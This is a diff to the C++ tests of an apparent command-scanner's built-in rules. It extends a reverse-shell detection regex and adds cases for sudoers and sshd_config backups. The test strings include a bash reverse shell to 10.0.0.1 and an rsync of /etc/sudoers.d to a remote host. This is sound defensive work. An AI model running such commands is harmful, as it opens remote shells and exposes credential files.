@@ -216,14 +216,15 @@ TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
 TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
   expect_as_pattern(
       "net.reverse-shell",
-      "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|"
+      "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|/inet[46]?/(tcp|udp)/|"
       "\\b(ba)?sh\\s+-i\\s*[>]&|"
       "(?<![^\\s|/;&(])(ba|da|z|k)?sh(\\s+-[a-z]+|\\s*\\d?[<>]&?\\s*[^\\s|;&<>]+)*\\s*\\|\\s*"
       "(nc|ncat|netcat|telnet|openssl\\s+s_client)\\b|"
       "\\b(nc|ncat|netcat|telnet)\\b[^\\n|;&]*\\|\\s*(\\S*/)?(ba|da|z|k)?sh\\b|"
       "\\bsocat\\b[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:[^\\n|;&]*\\b(exec|system):|"
       "\\bsocat\\b[^\\n|;&]*\\b(exec|system):[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:|"
-      "(socket\\.socket|fsockopen|tcpsocket\\.(open|new)|socket\\s*\\(\\s*\\w+\\s*,\\s*pf_inet|io::socket::inet|"
+      "(socket\\.socket|socket['\\x22)]*\\.tcp|fsockopen|tcpsocket\\.(open|new)|"
+      "socket\\s*\\(\\s*\\w+\\s*,\\s*pf_inet|io::socket::inet|"
       "net\\.socket|net\\.connect|createconnection)[^\\n]*(dup2|/bin/(ba|da|z|k)?sh\\b|pty\\.spawn|"
       "\\bsh\\s+-i\\b|cmd\\.exe)|"
       "(/bin/(ba|da|z|k)?sh\\b|cmd\\.exe)[^\\n]*(net\\.socket|net\\.connect|createconnection)",
@@ -232,7 +233,7 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
        "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
        "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y')},
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
-       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:",
+       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
        "/bin/sh", "2"},
       7);
 }
@@ -562,6 +563,14 @@ TEST(BuiltinRules, EveryWayOfWritingAnAccessFile) {
       {"rsync -a /etc/sudoers.d/ host:/backup/", {"net.file-upload"}},
       {"cp x /etc/passwdqc.conf", {}},
       {"getent passwd > /dev/null", {}},
+      // A backup copy beside the file is read by nothing; one in a ".d"
+      // folder may be.
+      {"cp -a /etc/ssh/sshd_config /etc/ssh/sshd_config.bak", {}},
+      {"cp /etc/sudoers /etc/sudoers.orig", {}},
+      {"cp -a /etc/ssh/sshd_config /etc/ssh/sshd_config.2027-01-01.bak", {}},
+      {"cp x /etc/ssh/sshd_config.d/x.bak", {"net.ssh-config", "auth.sudoers"}},
+      {"cp x /etc/sudoers.d/deploy.orig", {"auth.sudoers"}},
+      {"cp x /etc/ssh/sshd_config.bakery", {"net.ssh-config", "auth.sudoers"}},
   });
 }
 
